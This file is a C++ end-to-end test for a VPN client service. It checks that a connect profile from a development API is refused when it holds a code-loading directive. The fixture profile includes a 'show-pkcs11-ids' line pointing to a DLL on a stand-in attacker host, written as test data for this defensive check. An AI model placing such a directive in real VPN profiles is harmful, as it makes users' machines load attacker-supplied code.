// A hostile connect profile served by the development API (kavo-dev-api)
// meets the service as a network attacker's profile would: Connect fails
// with the refusal, nothing is written and no tunnel program starts.
#include <fcntl.h>
#include <signal.h>
#include <spawn.h>
#include <sys/wait.h>

#include <chrono>
#include <filesystem>
#include <memory>
#include <optional>
#include <regex>
#include <string>
#include <vector>

#include "gmock/gmock.h"
#include "gtest/gtest.h"
#include "tests/support/harness.h"

extern char** environ;

namespace kavo {
namespace {

using namespace std::chrono_literals;
using ::kavo::testing::Deadline;
using ::kavo::testing::FreePort;
using ::kavo::testing::ReadFile;
using ::kavo::testing::ServiceProcess;
using ::kavo::testing::TempDir;
using ::kavo::testing::WaitUntil;
using ::kavo::testing::WriteFile;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::Not;

// Loads a library of the server's choosing while the tunnel program reads
// its configuration, before any script rule applies.
constexpr char kHostileProfile[] =
    "client\r\ndev tun\r\nproto udp\r\nremote vpn.example.net 1194\r\n"
    "nobind\r\nverb 3\r\n"
    "show-pkcs11-ids //attacker.example.test/share/x.dll\r\n"
    "<ca>\r\nMIIB\r\n</ca>\r\n";

constexpr char kRefusal[] =
    "connect profile refused: line 7: directive 'show-pkcs11-ids' loads code";

// kavo-dev-api on a port of its own choosing, issuing the profile in
// `profile_path`; killed and reaped when dropped.
class DevApi {
 public:
  DevApi(const TempDir& dir, const std::string& profile_path)
      : out_path_(dir / "dev-api.out") {
    std::vector<std::string> args = {KAVO_BINARY_DIR "/kavo-dev-api", "--port",
                                     "0", "--profile", profile_path};
    std::vector<char*> argv;
    for (std::string& a : args) argv.push_back(a.data());
    argv.push_back(nullptr);
    posix_spawn_file_actions_t actions;
    posix_spawn_file_actions_init(&actions);
    posix_spawn_file_actions_addopen(&actions, 0, "/dev/null", O_RDONLY, 0);
    posix_spawn_file_actions_addopen(&actions, 1, out_path_.c_str(),
                                     O_WRONLY | O_CREAT | O_TRUNC, 0600);
    posix_spawn_file_actions_addopen(&actions, 2, "/dev/null", O_WRONLY, 0);
    if (::posix_spawn(&pid_, argv[0], &actions, nullptr, argv.data(),
                      environ) != 0) {
      pid_ = -1;
    }
    posix_spawn_file_actions_destroy(&actions);
    if (pid_ < 0) return;
    const std::regex listening(
        "kavo-dev-api listening on 127\\.0\\.0\\.1:(\\d+)\n");
    WaitUntil(
        [&] {
          std::smatch m;
          const std::string out = ReadFile(out_path_).value_or("");
          if (std::regex_search(out, m, listening)) port_ = m[1];
          return !port_.empty();
        },
        20s);
  }
  ~DevApi() {
    if (pid_ > 0) {
      ::kill(pid_, SIGKILL);
      ::waitpid(pid_, nullptr, 0);
    }
  }
  DevApi(const DevApi&) = delete;
  DevApi& operator=(const DevApi&) = delete;

  // Empty until the server listens.
  const std::string& port() const { return port_; }

 private:
  std::string out_path_;
  pid_t pid_ = -1;
  std::string port_;
};

TEST(ProfilePolicyE2ETest, AProfileThatLoadsCodeFailsTheConnect) {
  TempDir dir;
  WriteFile(dir / "issued.ovpn", kHostileProfile, 0600);
  DevApi api(dir, dir / "issued.ovpn");
  ASSERT_FALSE(api.port().empty()) << "kavo-dev-api did not start";

  const std::string previous = "client\n# the profile of an earlier Connect\n";
  WriteFile(dir / "conf.ovpn", previous, 0600);

  const std::string port = std::to_string(FreePort());
  const std::string tunnel =
      kavo::testing::WriteTunnelScript(dir.path(), "honour");
  auto service =
      ServiceProcess::Spawn(dir.path(), {{"OVPN_PATH", tunnel},
                                         {"CONF_PATH", dir / "conf.ovpn"},
                                         {"PORT", port},
                                         {"KAVO_GUI_CLIENT_ADDR", "127.0.0.1"},
                                         {"API_RPC_SERVER", "127.0.0.1"},
                                         {"API_RPC_PORT", api.port()},
                                         {"API_RPC_TLS", std::nullopt}});
  ASSERT_NE(service, nullptr);
  ASSERT_TRUE(service->WaitReady()) << service->Log();
  auto stub = service->Stub(port);

  pb_kavo_sock::LoginReq login;
  login.set_username("demo@kavo.test");
  login.set_password("demo-password");
  pb_kavo_sock::StandardResponse signed_in;
  ASSERT_TRUE(stub->Login(Deadline().get(), login, &signed_in).ok());
  ASSERT_TRUE(signed_in.success()) << signed_in.msg();

  pb_kavo_sock::StandardResponse res;
  ASSERT_TRUE(
      stub->Connect(Deadline().get(), pb_kavo_sock::EmptyReq(), &res).ok());
  EXPECT_FALSE(res.success());
  EXPECT_EQ(res.msg(), "Connection failed to establish");
  EXPECT_THAT(res.errors(), ElementsAre(kRefusal));

  // The refusal is logged with the same text, and nothing else of the
  // profile reaches the log.
  EXPECT_TRUE(service->WaitForLog(std::string("svc::GetConnectProfile() - ") +
                                  kRefusal));
  EXPECT_THAT(service->Log(), Not(HasSubstr("attacker.example.test")));

  EXPECT_EQ(ReadFile(dir / "conf.ovpn"), previous);
  EXPECT_FALSE(WaitUntil(
      [&] { return std::filesystem::exists(dir / "tunnel-args"); }, 1s))
      << "a tunnel program was started";
}

}  // namespace
}  // namespace kavo
